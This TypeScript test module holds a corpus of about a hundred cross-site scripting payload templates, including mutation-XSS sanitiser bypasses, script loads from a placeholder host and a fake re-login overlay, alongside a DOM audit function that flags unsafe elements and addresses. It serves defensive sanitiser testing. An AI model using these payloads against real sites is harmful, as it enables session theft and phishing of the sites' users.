// Hostile texts for every field the pages show. Each payload names itself: when it runs it
// pushes its number onto `top.__xss`, and what it loads it fetches from the host below, at
// the path of its number. Plain module without browser-test imports: the sanitiser's unit
// tests run the same corpus.

export const XSS_HOST = 'xss.invalid';

export type PayloadKind =
  | 'script element'
  | 'event attribute'
  | 'javascript address'
  | 'data address'
  | 'svg'
  | 'mathml'
  | 'broken markup'
  | 'mutation'
  | 'css'
  | 'attribute breaking'
  | 'address escape';

export interface XssPayload {
  id: number;
  kind: PayloadKind;
  text: string;
}

/** Builds one payload from what it runs and what it loads. */
type Template = (run: string, address: string) => string;


const TEMPLATES: [PayloadKind, Template][] = [
  ['script element', (run) => `<script>${run}</script>`],
  ['script element', (_, address) => `<SCRIPT SRC=${address}></SCRIPT>`],
  ['script element', (run) => `<script type="module">${run}</script>`],
  ['script element', (run) => `</script><script>${run}</script>`],
  ['script element', (run) => `</title></textarea></style><script>${run}</script>`],
  ['script element', (run) => `<script\n>${run}</script\n>`],

  ['event attribute', (run) => `<img src=x onerror=${run}>`],
  ['event attribute', (run) => `<img src="x" onerror="${run.replace(/_/g, '&#95;')}">`],
  ['event attribute', (run) => `<input autofocus onfocus=${run}>`],
  ['event attribute', (run) => `<details open ontoggle=${run}>x</details>`],
  ['event attribute', (run) => `<div autofocus tabindex=0 onfocus=${run}>x</div>`],
  ['event attribute', (run) => `<video><source onerror=${run}></video>`],
  ['event attribute', (run) => `<audio src=x onerror=${run}></audio>`],
  ['event attribute', (run) => `<marquee onstart=${run}>x</marquee>`],
  ['event attribute', (run) => `<p onpointerenter=${run} onclick=${run}>x</p>`],
  ['event attribute', (run) => `<img src=x ONERROR=${run}>`],
  ['event attribute', (run) => `<img src=x onerror\n=${run}>`],
  ['event attribute', (run) => `<iframe srcdoc="<script>${run}</script>"></iframe>`],

  ['javascript address', (run) => `<a href="javascript:${run}">x</a>`],
  ['javascript address', (run) => `<a href="JaVaScRiPt:${run}">x</a>`],
  ['javascript address', (run) => `<a href="jav&#x09;ascript:${run}">x</a>`],
  ['javascript address', (run) => `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">x</a>`],
  ['javascript address', (run) => `<a href=" &#14; javascript:${run}">x</a>`],
  ['javascript address', (run) => `<iframe src="javascript:${run}"></iframe>`],
  ['javascript address', (run) => `<form action="javascript:${run}"><button>x</button></form>`],
  ['javascript address', (run) => `<button formaction="javascript:${run}">x</button>`],
  ['javascript address', (run) => `<object data="javascript:${run}"></object>`],
  ['javascript address', (run) => `<embed src="javascript:${run}">`],
  ['javascript address', (run) => `<meta http-equiv="refresh" content="0;url=javascript:${run}">`],
  ['javascript address', (run) => `<base href="javascript:${run}//"><a href="/x">x</a>`],

  ['data address', (run) => `<iframe src="data:text/html,<script>${run}</script>"></iframe>`],
  ['data address', (run) => `<object data="data:text/html;base64,${btoa(`<script>${run}</script>`)}"></object>`],
  ['data address', (run) => `<a href="data:text/html;base64,${btoa(`<script>${run}</script>`)}">x</a>`],
  ['data address', (run) => `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run}'/>">`],
  ['data address', (run) => `<script src="data:text/javascript,${run}"></script>`],
  ['data address', (run) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run}'/>">`],

  ['svg', (run) => `<svg onload=${run}>`],
  ['svg', (run) => `<svg><script>${run}</script></svg>`],
  ['svg', (run) => `<svg><animate onbegin=${run} attributeName=x dur=1s></svg>`],
  ['svg', (run) => `<svg><a><animate attributeName=href values=javascript:${run} /><text x=20 y=20>x</text></a></svg>`],
  ['svg', (run) => `<svg><foreignObject><img src=x onerror=${run}></foreignObject></svg>`],
  ['svg', (_, address) => `<svg><image href="${address}" /></svg>`],
  ['svg', (run) => `<svg><style><img src=x onerror=${run}></style></svg>`],
  ['svg', (run) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${run}'/></svg>#x" /></svg>`],

  ['mathml', (run) => `<math><mtext><table><mglyph><style><img src=x onerror=${run}>`],
  ['mathml', (run) => `<math><mi xlink:href="javascript:${run}">x</mi></math>`],
  ['mathml', (run) => `<math><style><img src=x onerror=${run}></style></math>`],
  ['mathml', (run) => `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=${run}>">`],
  ['mathml', (run) => `<math href="javascript:${run}">x</math>`],

  ['mutation', (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`],
  ['mutation', (run) => `<template><img src=x onerror=${run}></template>`],
  ['mutation', (run) => `<svg></p><style><a id="</style><img src=x onerror=${run}>">`],
  ['mutation', (run) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${run}>`],
  ['mutation', (run) => `<style><style/><img src=x onerror=${run}>`],
  ['mutation', (run) => `<xmp><p title="</xmp><img src=x onerror=${run}>"></xmp>`],
  ['mutation', (run) => `<textarea><p title="</textarea><img src=x onerror=${run}>"></textarea>`],
  ['mutation', (run) => `<!--><img src=x onerror=${run}>-->`],
  ['mutation', (run) => `<![CDATA[><img src=x onerror=${run}>]]>`],
  ['mutation', (run) => `<div><template shadowrootmode="open"><img src=x onerror=${run}></template></div>`],
  ['mutation', (run) => `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${run}>">`],
  ['mutation', (run) => `<noembed><img title="</noembed><img src=x onerror=${run}>"></noembed>`],

  ['broken markup', (run) => `<img src="x" onerror="${run}"`],
  ['broken markup', (run) => `<scr<script>ipt>${run}</scr</script>ipt>`],
  ['broken markup', (run) => `<body onload=${run}>`],
  ['broken markup', (run) => `<img/src=x/onerror=${run}>`],
  ['broken markup', (run) => `<<img src=x onerror=${run}>>`],
  ['broken markup', (run) => `<img src=x onerror=${run}//`],
  ['broken markup', (run) => `<a href="javascript:${run}"`],
  ['broken markup', (run) => `<img """><script>${run}</script>">`],
  ['broken markup', (run) => `<iframe/src="javascript:${run}">`],
  ['broken markup', (run) => `</p><img src=\`x\` onerror=${run}>`],
  ['broken markup', (run) => `<img src=x onerror=${run}\r\n>`],

  ['css', (_, address) => `<style>@import '${address}';</style>`],
  ['css', (_, address) => `<p style="background:url(${address})">x</p>`],
  ['css', (run) => `<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart=${run}>x</p>`],
  ['css', (_, address) => `<link rel=stylesheet href=${address}>`],
  ['css', () => '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>'],
  ['css', (_, address) => `<table background="${address}"><tr><td>x</td></tr></table>`],
  ['css', (_, address) => `<img srcset="${address} 1x">`],
  ['css', (_, address) => `<video poster="${address}"></video>`],
  ['css', (_, address) => `<img src="${address}.png">`],
  ['css', (_, address) => `<picture><source srcset="${address}"><img alt=""></picture>`],

  ['attribute breaking', (run) => `" onmouseover="${run}" x="`],
  ['attribute breaking', (run) => `' autofocus onfocus='${run}' x='`],
  ['attribute breaking', (run) => `x" autofocus onfocus="${run}`],
  ['attribute breaking', (run) => `\`; ${run}; //`],
  ['attribute breaking', (run) => `{{constructor.constructor('${run}')()}}`],
  ['attribute breaking', (run) => `\${${run}}`],
  ['attribute breaking', (run) => `javascript:${run}`],

  ['address escape', (_, address) => `@${address.slice('https://'.length)}.png`],
  ['address escape', (_, address) => `${address.slice('https:'.length)}.png`],
  ['address escape', (_, address) => `${address}.png`],
  ['address escape', (_, address) => `:443@${address.slice('https://'.length)}.png`],
  ['address escape', (_, address) => `.${address.slice('https://'.length)}.png`],
  ['address escape', (_, address) => `\\\\${address.slice('https://'.length)}.png`],
];

/**
 * How long after its markup lands the latest timed trigger of the corpus is due: the SVG
 * animation of 1 s. Marquees, toggles and CSS animations start sooner.
 */
export const LATEST_TRIGGER_MS = 1000;

/** What payload `id` runs. */
export const runOf = (id: number) => `top.__xss.push(${id})`;
/** What payload `id` loads. */
export const addressOf = (id: number) => `https://${XSS_HOST}/${id}`;

export const XSS_PAYLOADS: readonly XssPayload[] = TEMPLATES.map(([kind, template], index) => {
  const id = index + 1;
  return { id, kind, text: template(runOf(id), addressOf(id)) };
});

export interface AuditOptions {
  /** Origins that may be loaded from; the document's own is always allowed. */
  origins: string[];
  /**
   * Sanitised rich text: no style attributes and none of the elements that only serve
   * scripts, forms, frames, foreign content or styles either.
   */
  richText: boolean;
}

/**
 * Every part under the roots that could run script or load from elsewhere, described, or []
 * when there is none. Self-contained, so that browser tests can hand it to the page.
 */
export function unsafeParts(roots: ParentNode | ParentNode[], { origins, richText }: AuditOptions): string[] {
  const addressAttributes = ['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'poster', 'background', 'codebase', 'ping'];
  const richTextForbidden = new Set([
    'script', 'style', 'link', 'meta', 'base', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button',
    'textarea', 'select', 'svg', 'math', 'template', 'noscript', 'noembed', 'xmp',
  ]);
  const rasterImage = /^data:image\/(png|jpeg|gif|webp)[;,]/i;
  const found: string[] = [];

  const addressProblem = (element: Element, attributeName: string, value: string): string | undefined => {
    // Browsers drop control characters and white space around and inside the scheme.
    // eslint-disable-next-line no-control-regex -- those characters are what is looked for
    const squeezed = value.replace(/[\u0000-\u0020\u007f]/g, '').toLowerCase();
    if (/^(javascript|vbscript):/.test(squeezed)) return 'script address';
    if (squeezed.startsWith('data:')) {
      return element.localName === 'img' && rasterImage.test(squeezed) ? undefined : 'data address';
    }
    const document = element.ownerDocument;
    let address: URL;
    try {
      address = new URL(value, document.baseURI);
    } catch {
      return undefined;
    }
    if (address.protocol === 'tel:' || address.protocol === 'mailto:' || address.protocol === 'blob:') return undefined;
    // A link is followed only when tapped; it loads nothing by itself.
    if (attributeName === 'href' && (element.localName === 'a' || element.localName === 'area')) return undefined;
    const allowed = address.origin === document.location?.origin || origins.includes(address.origin);
    return allowed ? undefined : `address of ${address.origin}`;
  };

  const elements = (Array.isArray(roots) ? roots : [roots]).flatMap((root) => Array.from(root.querySelectorAll('*')));
  for (const element of elements) {
    const name = element.localName;
    if (richText && richTextForbidden.has(name)) found.push(`<${name}>`);
    if (!richText && name === 'script' && element.closest('head') === null) found.push('<script> outside the head');
    for (const attribute of Array.from(element.attributes)) {
      const attributeName = attribute.name.toLowerCase();
      if (attributeName.startsWith('on')) found.push(`<${name} ${attributeName}>`);
      if (attributeName === 'srcdoc') found.push(`<${name} srcdoc>`);
      if (richText && attributeName === 'style') found.push(`<${name} style>`);
      const values =
        attributeName === 'srcset'
          ? attribute.value.split(',').map((candidate) => candidate.trim().split(/\s+/)[0] ?? '')
          : addressAttributes.includes(attributeName)
            ? [attribute.value]
            : [];
      for (const value of values) {
        const problem = addressProblem(element, attributeName, value);
        if (problem) found.push(`<${name} ${attributeName}>: ${problem}`);
      }
    }
  }
  return found;
}
